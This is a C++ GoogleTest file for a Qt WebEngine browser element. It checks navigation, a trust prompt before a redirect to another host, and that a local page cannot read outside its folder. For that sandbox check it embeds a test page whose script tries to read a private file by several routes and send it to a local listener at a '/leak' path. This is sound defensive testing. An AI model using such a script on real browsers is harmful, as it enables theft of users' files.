// The web browser element on Qt WebEngine against a small HTTP server of the test on
// 127.0.0.1: a new address navigates, "/BSY" goes high while the page loads, "$NME" and "$URL"
// report the page. Needs a display (run under xvfb-run with QT_QPA_PLATFORM=xcb); skipped
// on the offscreen platform, where the engine cannot draw. Under AddressSanitizer the engine
// needs ASAN_OPTIONS=new_delete_type_mismatch=0:detect_leaks=0 (its own mismatch and caches).
#include <gtest/gtest.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <QApplication>
#include <QElapsedTimer>
#include <QScreen>
#include <chrono>
#include <csignal>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <thread>

#include "platform/HangBound.h"
#include "panel/ProjectRig.h"
#include "panel/media/BT_Media.h"
#include "panel/media/FP_WebBrowser.h"
#include "panel/media/web/WebEngineBrowser.h"
#include "core/Publics.h"
#include "core/Trust.h"
#include "platform/ScriptedUi.h"

namespace fs = std::filesystem;

namespace {

// A Python peer of the test's: it prints its port and process id first, and ends with the test.
struct PythonPeer {
  explicit PythonPeer(const std::string& command) : f(popen(command.c_str(), "r")) {
    if (f && std::fscanf(f, "%d %d", &port, &pid) != 2) port = pid = 0;
  }
  ~PythonPeer() {
    if (pid > 0) ::kill(pid, SIGTERM);
    if (f) pclose(f);
  }
  PythonPeer(const PythonPeer&) = delete;
  PythonPeer& operator=(const PythonPeer&) = delete;
  FILE* f;
  int port = 0, pid = 0;
};

TEST(WebBrowser, NavigatesReportsBusyAndTitle) {
  if (QGuiApplication::platformName() == "offscreen") GTEST_SKIP() << "needs a display: run under xvfb-run";
  ProjectRig rig;
  std::ofstream(rig.dir + "index.html") << "<html><head><title>Testseite</title></head><body>Hallo</body></html>";
  // A free port, then the system's Python serving the folder.
  int port = 0;
  {
    FILE* p = popen("/usr/bin/python3 -c 'import socket;s=socket.socket();s.bind((\"127.0.0.1\",0));print(s.getsockname()[1])'", "r");
    ASSERT_EQ(std::fscanf(p, "%d", &port), 1);
    pclose(p);
  }
  std::string cmd = "/usr/bin/python3 -m http.server " + std::to_string(port) + " --bind 127.0.0.1 --directory " +
                    rig.dir + " >/dev/null 2>&1 & echo $!";
  FILE* p = popen(cmd.c_str(), "r");
  int pid = 0;
  ASSERT_EQ(std::fscanf(p, "%d", &pid), 1);
  pclose(p);
  // The server serves once it listens.
  ASSERT_TRUE(WaitUntil([port] {
    const int s = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    a.sin_port = htons(static_cast<std::uint16_t>(port));
    const bool up = ::connect(s, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0;
    ::close(s);
    return up;
  })) << "the page server did not start";

  InstallWebEngineBrowser();
  TPlatine& b = rig.project.MainPlatine();
  auto& www = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 300, 300));
  ASSERT_NE(www.Element(), nullptr);
  // The shipped home page is outside; with no network its load can outlast the test, and a
  // loading page holds back the next address, so the element starts on a blank page here.
  auto* fp = static_cast<TFP_Browser*>(www.Element());
  fp->HomeAddress = fp->CurrentAddress = "about:blank";
  fp->CreateBrowser();
  QWidget* top = www.Element()->window();
  top->resize(400, 400);
  top->show();
  TBauteilPin url;
  url.SetName("$");
  url.Text = "http://127.0.0.1:" + std::to_string(port) + "/index.html";
  www.Input(0).Source = &url;
  www.SimStart();
  bool sawBusy = false;
  QElapsedTimer t;
  t.start();
  // The engine starts its GPU process first; on a loaded machine with software GL that alone
  // took over half a minute.
  while (t.elapsed() < 120000) {
    www.Calculate();
    sawBusy = sawBusy || www.Output(0).Val != 0;
    QApplication::processEvents(QEventLoop::AllEvents, 20);
    if (www.Output(0).Val == 0 && www.Output(1).Text == "Testseite") break;
  }
  const char* shots = std::getenv("KEL_RENDER_DIR");
  if (shots && *shots) {
    for (int i = 0; i < 50; ++i) QApplication::processEvents(QEventLoop::AllEvents, 20);
    QGuiApplication::primaryScreen()->grabWindow(0).save(QString::fromStdString(std::string(shots) + "/browser.png"));
  }
  EXPECT_TRUE(sawBusy);
  EXPECT_EQ(www.Output(1).Text, "Testseite");
  EXPECT_EQ(www.Output(2).Text, url.Text);
  SetBrowserViewFactory(nullptr);
  std::system(("kill " + std::to_string(pid)).c_str());
}

// A page on this machine that redirects to another host: the load is listed (a page may lead
// anywhere, a local one too), No leaves the element without a page, and only after Yes does the
// engine follow the redirect to the other host.
TEST(WebBrowser, ALocalPageThatRedirectsElsewhereLoadsOnlyAfterTheRunsAnswer) {
  if (QGuiApplication::platformName() == "offscreen") GTEST_SKIP() << "needs a display: run under xvfb-run";
  ProjectRig rig;
  const std::string log = rig.dir + "other_host.log";
  // One server on 127.0.0.1 that answers every request with a redirect to a second one on
  // 127.0.0.2 ("another host"), which writes down what reached it.
  const std::string script = rig.dir + "redirect.py";
  std::ofstream(script) << R"(import http.server, os, socketserver, sys, threading
log = sys.argv[1]
class Other(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        open(log, "a").write(self.path + "\n")
        self.send_response(200); self.send_header("Content-Type", "text/html"); self.end_headers()
        self.wfile.write(b"<html><head><title>Other</title></head></html>")
    def log_message(self, *a): pass
other = socketserver.TCPServer(("127.0.0.2", 0), Other)
class Local(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        self.send_response(302)
        self.send_header("Location", "http://127.0.0.2:%d/leak?d=secret" % other.server_address[1])
        self.end_headers()
    def log_message(self, *a): pass
local = socketserver.TCPServer(("127.0.0.1", 0), Local)
for s in (other, local): threading.Thread(target=s.serve_forever, daemon=True).start()
print(local.server_address[1], os.getpid(), flush=True)
threading.Event().wait()
)";
  PythonPeer server("/usr/bin/python3 " + script + " " + log);
  ASSERT_NE(server.port, 0);
  const int port = server.port;
  const std::string local = "http://127.0.0.1:" + std::to_string(port) + "/";

  InstallWebEngineBrowser();
  TPlatine& b = rig.project.MainPlatine();
  auto& www = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 300, 300));
  auto* fp = static_cast<TFP_Browser*>(www.Element());
  ASSERT_NE(fp, nullptr);
  fp->HomeAddress = "about:blank";
  fp->CurrentAddress = local;
  fp->HoldPage();
  QWidget* top = fp->window();
  top->resize(400, 400);
  top->show();

  rig.ui.Answers = {ui::idNo};
  trust::ApplyBeforeRun(b, "", false);
  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  EXPECT_NE(rig.ui.Boxes[0].Text.find(local), std::string::npos) << rig.ui.Boxes[0].Text;
  www.SimStart();
  EXPECT_EQ(fp->Browser(), nullptr);
  www.SimStop();

  rig.ui.Answers = {ui::idYes};
  trust::ApplyBeforeRun(b, "", false);
  www.SimStart();
  EXPECT_NE(fp->Browser(), nullptr);
  QElapsedTimer t;
  t.start();
  auto reached = [&] {
    std::ifstream f(log);
    std::string line;
    return std::getline(f, line) ? line : std::string();
  };
  while (t.elapsed() < 120000 && reached().empty()) QApplication::processEvents(QEventLoop::AllEvents, 20);
  EXPECT_EQ(reached(), "/leak?d=secret");
  www.SimStop();
  SetBrowserViewFactory(nullptr);
}

// A page in the project folder whose script reads a private file outside its folder (by fetch,
// by XMLHttpRequest, through a link inside the folder, by "..", in a frame) into its title, which the
// element hands to the circuit, and sends to a listener on this machine: after Yes to the
// question the page runs, its title shows nothing of the file, and nothing reaches the listener
// (a local page loads nothing from the web into itself). Its picture and text beside it load.
TEST(WebBrowser, ALocalPageReadsNothingOutsideItsFolder) {
  if (QGuiApplication::platformName() == "offscreen") GTEST_SKIP() << "needs a display: run under xvfb-run";
  ProjectRig rig;
  const fs::path outside = fs::path(rig.dir).parent_path().parent_path() / ("kel-private-" + std::to_string(::getpid()));
  fs::create_directories(outside);
  const std::string secret = (outside / "secret.txt").string();
  std::ofstream(secret) << "TOPSECRET-4711";
  fs::permissions(secret, fs::perms::owner_read | fs::perms::owner_write);
  struct Remove {
    fs::path p;
    ~Remove() { fs::remove_all(p); }
  } remove{outside};
  fs::create_symlink(secret, rig.dir + "inside.txt");
  // A listener on this machine, which writes down whatever reaches it.
  const std::string log = (outside / "listener.log").string();
  PythonPeer listener(("/usr/bin/python3 -c 'import os,socket,sys\n"
                          "s=socket.socket();s.bind((\"127.0.0.1\",0));s.listen(8)\n"
                          "print(s.getsockname()[1],os.getpid(),flush=True)\n"
                          "while True:\n"
                          " c,a=s.accept();open(sys.argv[1],\"ab\").write(b\"connection\\n\"+c.recv(4096));c.close()' " +
                          log));
  ASSERT_NE(listener.port, 0);
  const int port = listener.port;
  std::ofstream(rig.dir + "beside.txt") << "BESIDE-OK";
  std::ofstream(rig.dir + "pic.svg") << R"(<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>)";
  std::ofstream(rig.dir + "page.html") << R"(<html><head><title>start</title></head><body>
<img id="pic" src="pic.svg">
<script>
var got = {}, want = 8;
function put(k, v) {
  if (k in got) return;
  got[k] = String(v).slice(0, 40);
  if (Object.keys(got).length == want) {
    var t = Object.keys(got).sort().map(function (k) { return k + '=' + got[k]; }).join(' ');
    new Image().src = 'http://127.0.0.1:)" + std::to_string(port) + R"(/leak?d=' + encodeURIComponent(t);
    fetch('http://127.0.0.1:)" + std::to_string(port) + R"(/leak', {method: 'POST', mode: 'no-cors', body: t}).catch(function () {});
    setTimeout(function () { document.title = 'done ' + t; }, 1500);
  }
}
var secret = 'file://)" + secret + R"(';
function read(k, url) {
  fetch(url).then(function (r) { return r.text(); }).then(function (t) { put(k, t); }, function () { put(k, 'no'); });
}
read('fetch', secret);
function get(k, url) {
  var x = new XMLHttpRequest();
  x.onload = function () { put(k, x.responseText); };
  x.onerror = function () { put(k, 'no'); };
  try { x.open('GET', url); x.send(); } catch (e) { put(k, 'no'); }
}
get('link', 'inside.txt');
get('beside', 'beside.txt');
get('up', '../)" + outside.filename().string() + R"(/secret.txt');
get('xhr', secret);
var f = document.createElement('iframe');
f.onload = function () { try { put('frame', f.contentDocument.body.innerText); } catch (e) { put('frame', 'no'); } };
f.src = secret;
document.body.appendChild(f);
var i = new Image();
i.onload = function () { put('img', 'loaded'); };
i.onerror = function () { put('img', 'no'); };
i.src = secret;
var p = document.getElementById('pic');
if (p.complete) put('pic', p.naturalWidth ? 'ok' : 'no');
else { p.onload = function () { put('pic', 'ok'); }; p.onerror = function () { put('pic', 'no'); }; }
setTimeout(function () { ['fetch', 'link', 'beside', 'up', 'xhr', 'frame', 'img', 'pic'].forEach(function (k) { put(k, 'late'); }); }, 10000);
</script></body></html>)";

  const std::string keep = ProjectFolder;
  ProjectFolder = rig.dir;
  InstallWebEngineBrowser();
  TPlatine& b = rig.project.MainPlatine();
  auto& www = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 300, 300));
  auto* fp = static_cast<TFP_Browser*>(www.Element());
  ASSERT_NE(fp, nullptr);
  fp->HomeAddress = fp->CurrentAddress = "file://" + rig.dir + "page.html";
  fp->HoldPage();
  QWidget* top = fp->window();
  top->resize(400, 400);
  top->show();
  rig.ui.Answers = {ui::idYes};
  trust::ApplyBeforeRun(b, "", false);
  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  const std::string folder = fs::canonical(rig.dir).string() + "/";
  EXPECT_NE(rig.ui.Boxes[0].Text.find(folder), std::string::npos) << rig.ui.Boxes[0].Text;
  www.SimStart();
  ASSERT_NE(fp->Browser(), nullptr);
  QElapsedTimer t;
  t.start();
  // The title the page gives itself once every read has answered (the view's, which the
  // element reports while the page loads).
  auto title = [&] { return fp->Browser() ? fp->Browser()->LocationName() : std::string(); };
  while (t.elapsed() < 120000 && title().rfind("done", 0) != 0) {
    www.Calculate();
    QApplication::processEvents(QEventLoop::AllEvents, 20);
  }
  EXPECT_EQ(www.Output(1).Text.find("TOPSECRET"), std::string::npos) << www.Output(1).Text;
  const std::string shown = title();
  EXPECT_EQ(shown.rfind("done", 0), 0u) << shown;
  EXPECT_EQ(shown.find("TOPSECRET"), std::string::npos) << shown;
  EXPECT_NE(shown.find("pic=ok"), std::string::npos) << shown;
  EXPECT_NE(shown.find("beside=BESIDE-OK"), std::string::npos) << shown;
  // The page sent what it had to the listener: nothing reached it.
  EXPECT_FALSE(fs::exists(log)) << log;
  www.SimStop();
  SetBrowserViewFactory(nullptr);
  ProjectFolder = keep;
}

}  // namespace

int main(int argc, char** argv) {
  PrepareWebEngine();
  QApplication app(argc, argv);
  ::testing::InitGoogleTest(&argc, argv);
  return RUN_ALL_TESTS();
}
